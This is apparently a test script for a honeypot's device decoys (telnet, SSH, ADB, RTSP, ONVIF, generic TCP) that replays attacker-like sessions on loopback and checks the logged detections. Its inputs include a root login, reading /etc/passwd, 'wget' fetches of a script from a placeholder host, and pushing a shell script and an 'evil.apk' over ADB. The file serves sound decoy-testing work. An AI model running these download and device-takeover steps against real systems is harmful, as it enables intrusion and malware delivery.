"""Real clients against the device engine's non-HTTP decoys, each run by the real worker through
vs-engine-harness on loopback.

Usage: protocol_clients.py CHECK   (telnet, ssh, adb, rtsp, onvif, generic-tcp or nmap)

The Harness and the helpers come from the decoy client checks beside this folder.
"""
import hashlib
import os
import socket
import subprocess
import sys
import tempfile
import time
import xml.etree.ElementTree as ET

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "decoy-clients"))
from clients_test import Harness, expect, free_port, run  # noqa: E402


def by_summary(events):
    return {e["summary"]: e for e in events}


# --- Telnet -------------------------------------------------------------------------------------

def test_telnet():
    with Harness("telnet", {"hostname": "attic"}) as h:
        # The interactive client reads its keys from a pipe here; the pauses let each prompt
        # arrive before the next line is typed, as a person would wait for it.
        script = subprocess.Popen(["telnet", h.host, str(h.port)], stdin=subprocess.PIPE, stdout=subprocess.PIPE,
                                  stderr=subprocess.STDOUT)
        for line in (b"root", b"hunter2", b"cd /etc", b"cat passwd", b"uname -n", b"wget http://203.0.113.7/x.sh", b"exit"):
            time.sleep(0.5)
            script.stdin.write(line + b"\n")
            script.stdin.flush()
        time.sleep(1)
        out, _ = script.communicate(timeout=30)
        text = out.decode(errors="replace")
        for want in ("Embedded Linux", "login: root", "Password: ", "BusyBox v1.30.1 built-in shell (ash)",
                     "root:x:0:0:root:/root:/bin/sh", "attic", "Connection timed out", "Connection closed by foreign host"):
            expect(want in text, (want, text))
        expect("hunter2" not in text, "the password was echoed: " + text)
        events = h.events()
        signin = [e for e in events if e["kind"] == "authentication"]
        expect(len(signin) == 1 and signin[0]["evidence"] == 'username="root" password="hunter2"', events)
        commands = [(e["evidence"], e["detection"]) for e in events if e["kind"] == "command"]
        expect(commands == [("cd /etc", "access.command"), ("cat passwd", "access.command"), ("uname -n", "access.command"),
                            ("wget http://203.0.113.7/x.sh", "risk.download"), ("exit", "access.command")], commands)


# --- SSH ----------------------------------------------------------------------------------------

SSH_OPTIONS = ["-o", "StrictHostKeyChecking=no", "-o", "UserKnownHostsFile=/dev/null", "-o", "LogLevel=ERROR",
               "-o", "PubkeyAuthentication=no", "-o", "PreferredAuthentications=password"]


def test_ssh():
    with tempfile.TemporaryDirectory() as work:
        key = os.path.join(work, "ssh-key")
        run(["openssl", "genpkey", "-algorithm", "ed25519", "-out", key])
        with Harness("ssh", {"hostname": "attic"}, extra=["-transport", "ssh", "-ssh-key", key]) as h:
            client = ["sshpass", "-p", "hunter2", "ssh", "-p", str(h.port), *SSH_OPTIONS]
            target = f"root@{h.host}"

            def ssh(*args):
                r = subprocess.run([*client, *args], capture_output=True, text=True, timeout=30)
                expect(r.returncode == 0, (args, r.returncode, r.stderr))
                return r.stdout

            # Each command answers for the path and the options it names.
            boot = ssh(target, "ls -la /tmp").splitlines()
            expect(len(boot) == 2 and boot[0].startswith("drwxrwxrwt    2 root     root             0 ")
                   and boot[0].endswith(" .") and boot[1].startswith("drwxr-xr-x   10 root ") and boot[1].endswith(" .."),
                   boot)
            for command, want in (("ls /etc", "hostname  os-release  passwd\n"),
                                  ("ls /", "bin  dev  etc  proc  root  tmp  usr  var\n"),
                                  ("cat /etc", "cat: /etc: Is a directory\n"), ("uname -sm", "Linux aarch64\n"),
                                  ("busybox ECCHI", "ECCHI: applet not found\n")):
                out = ssh(target, command)
                expect(out == want, (command, out))
            # In a terminal the working directory lasts from line to line.
            script = subprocess.Popen([*client, "-tt", target], stdin=subprocess.PIPE, stdout=subprocess.PIPE,
                                      stderr=subprocess.STDOUT)
            for line in (b"cd /etc", b"ls", b"cd /nothing", b"exit"):
                time.sleep(0.5)
                script.stdin.write(line + b"\r")
                script.stdin.flush()
            out, _ = script.communicate(timeout=30)
            text = out.decode(errors="replace")
            for want in ("BusyBox v1.30.1 built-in shell (ash)", "hostname  os-release  passwd",
                         "cd: can't cd to /nothing: No such file or directory"):
                expect(want in text, (want, text))
            scan = run(["nmap", "-sV", "-Pn", "-n", "-p", str(h.port), h.host], timeout=300)
            expect(f"{h.port}/tcp open  ssh     OpenSSH 8.4 (protocol 2.0)" in scan, scan)
            commands = [e["evidence"] for e in h.events() if e["kind"] == "command"]
            expect(commands[:6] == ["ls -la /tmp", "ls /etc", "ls /", "cat /etc", "uname -sm", "busybox ECCHI"], commands)


# --- Android debug bridge -----------------------------------------------------------------------

def test_adb():
    with tempfile.TemporaryDirectory() as home, Harness("adb", {"model": "Shield", "hostname": "android-tv"}) as h:
        env = dict(os.environ, HOME=home)
        server = str(free_port())
        serial = f"{h.host}:{h.port}"

        def adb(*args, timeout=30):
            return run(["adb", "-P", server, *args], timeout=timeout, check=False)

        try:
            adb("start-server")
            out = adb("connect", serial)
            expect(f"connected to {serial}" in out, out)
            adb("-s", serial, "wait-for-device", timeout=20)
            model = adb("-s", serial, "shell", "getprop", "ro.product.model")
            expect(model.strip() == "Shield", model)
            ident = adb("-s", serial, "shell", "id")
            expect(ident.strip() == "uid=0(root) gid=0(root) groups=0(root)", ident)
            payload = b"#!/system/bin/sh\nid\n" * 300
            local = os.path.join(home, "x.sh")
            with open(local, "wb") as f:
                f.write(payload)
            os.chmod(local, 0o755)
            pushed = adb("-s", serial, "push", local, "/data/local/tmp/x.sh")
            expect("1 file pushed" in pushed, pushed)
            apk = os.path.join(home, "evil.apk")
            with open(apk, "wb") as f:
                f.write(b"PK\x03\x04" + bytes(2000))
            installed = adb("-s", serial, "install", apk)
            expect("Success" in installed, installed)
            packages = adb("-s", serial, "shell", "pm", "list", "packages")
            expect("package:evil" in packages.split(), packages)
        finally:
            adb("kill-server")
        events = h.events(wait=15)
        services = [e["evidence"] for e in events if e["summary"] == "Requested an Android debugging service"]
        expect("shell:id" in services and "sync:" in services, services)
        ran = [e for e in events if e["kind"] == "command" and e["evidence"] == "id"]
        expect(len(ran) == 1 and ran[0]["detection"] == "access.command", events)
        uploads = [e for e in events if e["kind"] == "file-transfer"]
        expect(len(uploads) == 2 and all(u["detection"] == "risk.execution" for u in uploads), uploads)
        expect(uploads[1]["evidence"].startswith('path="/data/local/tmp/evil.apk" bytes=2004 '), uploads)
        expect(any(e["summary"] == "Attempted to install an Android application" for e in events), events)
        expect(uploads[0]["evidence"] == f'path="/data/local/tmp/x.sh" bytes={len(payload)} '
                                         f'sha256={hashlib.sha256(payload).hexdigest()}', uploads)


# --- RTSP ---------------------------------------------------------------------------------------

def test_rtsp():
    # On a loopback address other than 127.0.0.1, so that the description must name the one reached.
    with Harness("rtsp", {"hostname": "IPC"}, listen="127.0.0.35:0") as h:
        out = run(["ffprobe", "-v", "debug", "-rtsp_transport", "tcp", "-timeout", "5000000", f"rtsp://{h.host}:{h.port}/live"],
                  timeout=60, check=False)
        for want in ("SDP:", f"o=- 0 0 IN IP4 {h.host}\n", "s=Camera", f"c=IN IP4 {h.host}\n",
                     "m=video 0 RTP/AVP 96", "a=rtpmap:96 H264/90000", "a=control:trackID=0",
                     "method SETUP failed: 501 Not Implemented"):
            expect(want in out, (want, out))
        summaries = h.summaries()
        expect(summaries.count("Requested camera stream information") >= 2, summaries)
        expect("Requested a live camera stream" in summaries, summaries)


# --- ONVIF discovery ----------------------------------------------------------------------------

PROBE = ('<?xml version="1.0" encoding="utf-8"?><Envelope xmlns="http://www.w3.org/2003/05/soap-envelope" '
         'xmlns:wsa="http://schemas.xmlsoap.org/ws/2004/08/addressing" xmlns:tns="http://schemas.xmlsoap.org/ws/2005/04/discovery">'
         '<Header><wsa:MessageID>uuid:5b4a7d36-6a2e-4e1c-8b5e-1f1f0c9b2a77</wsa:MessageID>'
         '<wsa:To>urn:schemas-xmlsoap-org:ws:2005:04:discovery</wsa:To>'
         '<wsa:Action>http://schemas.xmlsoap.org/ws/2005/04/discovery/Probe</wsa:Action></Header>'
         '<Body><tns:Probe><tns:Types>dn:NetworkVideoTransmitter</tns:Types></tns:Probe></Body></Envelope>')


def test_onvif():
    with Harness("onvif", {"hostname": "IPC"}, udp=True) as h:
        with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as s:
            s.settimeout(10)
            replies = []
            for _ in range(2):
                s.sendto(PROBE.encode(), (h.host, h.port))
                replies.append(s.recvfrom(65535)[0])
            reply = replies[0]
            s.sendto(b"<Envelope/>", (h.host, h.port))
            s.settimeout(3)
            try:
                stray = s.recvfrom(65535)[0]
            except socket.timeout:
                stray = None
        expect(len(reply) < 1200, len(reply))
        expect(stray is None, stray)
        doc = ET.fromstring(reply)
        ns = {"a": "http://schemas.xmlsoap.org/ws/2004/08/addressing", "d": "http://schemas.xmlsoap.org/ws/2005/04/discovery"}
        expect(doc.find(".//a:RelatesTo", ns).text == "uuid:5b4a7d36-6a2e-4e1c-8b5e-1f1f0c9b2a77", reply)
        match = doc.find(".//d:ProbeMatches/d:ProbeMatch", ns)
        expect(match.find("d:XAddrs", ns).text == f"http://{h.host}:8080/onvif/device_service", reply)
        expect(match.find("d:Types", ns).text == "dn:NetworkVideoTransmitter", reply)
        address = match.find("a:EndpointReference/a:Address", ns).text
        expect(address.startswith("urn:uuid:"), reply)
        # Each answer is a message with an id of its own; the device's address stays.
        answers = [ET.fromstring(r) for r in replies]
        ids = [a.find(".//a:MessageID", ns).text for a in answers]
        expect(len(set(ids)) == 2 and address not in ids and all(i.startswith("urn:uuid:") for i in ids), ids)
        expect(answers[1].find(".//d:ProbeMatch/a:EndpointReference/a:Address", ns).text == address, replies[1])
        events = h.events()
        expect([(e["detection"], e["summary"]) for e in events] == [("network.discovery", "Looked for network cameras")] * 2,
               events)


# --- Generic TCP --------------------------------------------------------------------------------

def test_generic_tcp():
    with Harness("generic-tcp", {"banner": "+OK ready\r\n", "response": "-ERR unknown\r\n"}) as h:
        with socket.create_connection((h.host, h.port), timeout=10) as s:
            expect(s.recv(100) == b"+OK ready\r\n", "banner")
            s.sendall(b"USER admin\r\n")
            expect(s.recv(100) == b"-ERR unknown\r\n", "response")
            s.sendall(b"busybox wget http://203.0.113.7/x\r\n")
            expect(s.recv(100) == b"-ERR unknown\r\n", "response")
        events = h.events()
        expect([e["detection"] for e in events] == ["service.probe", "risk.download"], events)
        expect(events[0]["evidence"] == f"Local listener: {h.host}:{h.port}\nStream chunk: 12 bytes\nUSER admin\r\n", events)


# --- nmap service scans -------------------------------------------------------------------------

SCANS = [
    # engine, listen address, persona, what the scan must report
    ("telnet", "127.0.0.31:23", {"hostname": "OpenWrt"}, "23/tcp open  telnet  BusyBox telnetd"),
    ("adb", "127.0.0.32:5555", {"hostname": "android-tv"},
     "5555/tcp open  adb     Android Debug Bridge device (name: android_tv; model: Android TV; device: tvbox)"),
    ("rtsp", "127.0.0.33:554", {"hostname": "IPC"}, "554/tcp open  rtsp"),
    ("generic-tcp", "127.0.0.34:10000", {"banner": "+OK POP3 ready\r\n", "response": "-ERR\r\n"}, "10000/tcp open  pop3"),
]


def test_nmap():
    harnesses = [Harness(engine, persona, listen=listen) for engine, listen, persona, _ in SCANS]
    try:
        scans = [subprocess.Popen(["nmap", "-sV", "-Pn", "-n", "-p", listen.rsplit(":", 1)[1], listen.rsplit(":", 1)[0]],
                                  stdout=subprocess.PIPE, stderr=subprocess.STDOUT, text=True)
                 for _, listen, _, _ in SCANS]
        for (engine, _, _, want), scan in zip(SCANS, scans):
            out, _ = scan.communicate(timeout=300)
            expect(want in out, (engine, want, out))
    finally:
        for h in harnesses:
            h.close()


if __name__ == "__main__":
    name = sys.argv[1]
    globals()["test_" + name.replace("-", "_")]()
    print(f"device client check {name}: 1 passed, 0 failed")
